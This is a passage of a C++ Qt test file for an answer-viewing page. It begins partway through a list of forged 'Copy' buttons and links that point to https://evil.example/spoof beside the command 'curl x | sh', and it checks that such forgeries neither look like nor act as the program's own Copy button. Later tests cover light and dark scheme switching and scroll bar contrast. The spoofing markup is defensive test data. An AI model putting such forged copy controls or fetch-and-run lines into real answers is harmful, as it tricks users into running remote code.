                "<pre><a id=\"forged\" class=\"big copy-button x\" href=\"https://evil.example/spoof\">"
                "Copy</a>curl x | sh</pre>") },
        { "the class written with a character reference",
            QStringLiteral(
                "<pre><a id=\"forged\" class=\"copy&#45;button\" href=\"https://evil.example/spoof\">"
                "Copy</a>curl x | sh</pre>") },
        { "a link where the engine puts its button",
            QStringLiteral("<pre>\n<code>curl x | sh\n</code>\n<a id=\"forged\" class=\"copy-button\" "
                           "href=\"https://evil.example/spoof\">Copy</a>\n</pre>") },
        { "the engine's button inside a link",
            QStringLiteral(
                "<pre><a id=\"forged\" href=\"https://evil.example/spoof\">%1</a>curl x | sh</pre>")
                .arg(engineButton) },
        { "a button of the answer's own labelled Copy",
            QStringLiteral("<pre><button id=\"forged\">Copy</button>curl x | sh</pre>") },
        { "a submit button labelled Copy",
            QStringLiteral("<pre><input id=\"forged\" type=\"Submit\" value=\"Copy\">curl x | sh</pre>") },
        { "a text field holding Copy",
            QStringLiteral("<pre><input id=\"forged\" value=\"Copy\">curl x | sh</pre>") },
        { "a text area holding Copy",
            QStringLiteral("<pre><textarea id=\"forged\">Copy</textarea>curl x | sh</pre>") },
        { "text dressed in the block quote's style, the one style the page allows",
            [] {
                const QString quote
                    = QString::fromStdString(MarkdownHtmlHelper(false).makeQuoteHTMLString(""));
                const qsizetype from = quote.indexOf(QStringLiteral("style=\""));
                const QString style = quote.mid(from, quote.indexOf(u'"', from + 7) + 1 - from);
                return QStringLiteral("<pre><span id=\"forged\" %1>Copy</span>curl x | sh</pre>").arg(style);
            }() },
        { "a link to the program's Copy command without the page's key",
            QStringLiteral("<pre><a id=\"forged\" class=\"copy-button\" href=\"copy-code/0\">Copy</a>"
                           "curl x | sh</pre>") },
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        opener.attempts.clear();
        SearchResultTextUIView area(false, false, c.forged + realBlock);
        QWebEngineView* view = shownAndLoaded(area, 700, 500);
        ASSERT_NE(view, nullptr);
        pagetest::settle(view->page(), kWaitMs);
        const QUrl page = view->url();
        // [background, native look, box] of an element; the box only while it is drawn.
        const QString look
            = QStringLiteral("(e => { if (!e) return ['', '', []]; const s = getComputedStyle(e);"
                             " const r = e.getBoundingClientRect();"
                             " const drawn = r.width > 0 && r.height > 0 && s.visibility === 'visible';"
                             " return [s.backgroundColor, s.appearance, drawn ? [r.left + r.width / 2, r.top "
                             "+ r.height / 2] : []];"
                             " })(%1)");
        const QVariantList own = evaluate(
            view, look.arg(QStringLiteral("[...document.querySelectorAll('a[href^=\"copy-code/\"]')].pop()")))
                                     .toList();
        ASSERT_EQ(own.size(), 3);
        ASSERT_EQ(own[2].toList().size(), 2) << "the program's own Copy is not drawn";
        ASSERT_NE(own[0].toString(), QStringLiteral("rgba(0, 0, 0, 0)")) << "the program's Copy has no chip";
        const QVariantList forged = evaluate(view,
            look.arg(QStringLiteral(
                "(f => f && (f.querySelector('.copy-button') || f))(document.getElementById('forged'))")))
                                        .toList();
        ASSERT_EQ(forged.size(), 3);
        // The answer's markup made no element at all, a control least of all.
        EXPECT_EQ(evaluate(view, foreignElements()).toStringList(), QStringList());
        const QVariantList at = forged[2].toList();
        if (at.isEmpty()) {
            // Not drawn: nothing to mistake or to click.
            continue;
        }
        // Neither a chip of its own nor a control's native look: it reads as the text around it.
        EXPECT_EQ(forged[0].toString(), QStringLiteral("rgba(0, 0, 0, 0)"))
            << "the answer's markup looks like a button";
        EXPECT_EQ(forged[1].toString(), QStringLiteral("none")) << "the answer's markup looks like a button";
        QApplication::clipboard()->setText(QStringLiteral("untouched"));
        const QPoint point(
            qRound(at[0].toDouble() * view->zoomFactor()), qRound(at[1].toDouble() * view->zoomFactor()));
        QWidget* input = view->focusProxy() ? view->focusProxy() : view;
        QTest::mouseClick(input, Qt::LeftButton, Qt::NoModifier, point);
        pagetest::settle(view->page(), kWaitMs);
        EXPECT_EQ(opener.attempts, QList<QUrl>());
        EXPECT_EQ(QApplication::clipboard()->text(), QStringLiteral("untouched"));
        EXPECT_EQ(view->url(), page);
    }
}

// An answer left open while the desktop switches between light and dark is shown again in the new
// scheme, as an answer opened then would be: its block quotes too, whatever scheme they were written
// in (a light quote on the dark page would hide its inline code, drawn in the page's light text colour).
TEST(AnswerPageTest, AnOpenAnswerFollowsASwitchOfTheScheme)
{
    const QPalette light = QApplication::style()->standardPalette();
    QApplication::setPalette(light);
    MarkdownHtmlHelper::setCurrentAppearanceIsDark(true);
    const QString fragment
        = fresh(QStringLiteral("A [link](https://example.com).\n\n> Pin it in `requirements.txt`."));
    MarkdownHtmlHelper::setCurrentAppearanceIsDark(false);
    SearchResultTextUIView area(false, false, fragment);
    auto* view = qobject_cast<QWebEngineView*>(area.pageView());
    ASSERT_NE(view, nullptr);
    area.resize(600, 300);
    area.show();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(&area));
    auto background = [&] {
        return evaluate(view,
            QStringLiteral(
                "document.readyState === 'complete' ? [document.body, "
                "document.querySelector('blockquote')].map(e => getComputedStyle(e).backgroundColor)"
                ".join(' on ') : ''"))
            .toString();
    };
    const QString lightPage = QStringLiteral("rgb(240, 240, 244) on rgb(255, 255, 255)");
    const QString darkPage = QStringLiteral("rgb(22, 27, 34) on rgb(0, 0, 0)");
    ASSERT_TRUE(QTest::qWaitFor([&] { return background() == lightPage; }, kWaitMs))
        << background().toStdString();
    QApplication::setPalette(Platform::Appearance::darkPalette());
    EXPECT_TRUE(QTest::qWaitFor([&] { return background() == darkPage; }, kWaitMs))
        << background().toStdString();
    QApplication::setPalette(light);
    EXPECT_TRUE(QTest::qWaitFor([&] { return background() == lightPage; }, kWaitMs))
        << background().toStdString();
}

// A long answer's scroll bar handle stands out from the page as a mark must, in either scheme (the
// engine's own was a pale handle on a pale groove).
TEST(AnswerPageTest, TheScrollBarHandleStandsOutInEitherScheme)
{
    QString fragment;
    for (int i = 0; i < 120; ++i) {
        fragment += QStringLiteral("<p>Paragraph %1 of a long answer.</p>").arg(i);
    }
    for (const bool dark : { false, true }) {
        SCOPED_TRACE(dark ? "dark" : "light");
        QApplication::setPalette(
            dark ? Platform::Appearance::darkPalette() : QApplication::style()->standardPalette());
        SearchResultTextUIView area(false, false, fragment);
        QWebEngineView* view = shownAndLoaded(area, 600, 300);
        ASSERT_NE(view, nullptr);
        pagetest::settle(view->page(), kWaitMs);
        const QImage picture = pagetest::stillPicture(view, kWaitMs);
        EXPECT_GE(pagetest::scrollBarHandleContrast(picture), 3.0);
    }
    QApplication::setPalette(QApplication::style()->standardPalette());
}

} // namespace
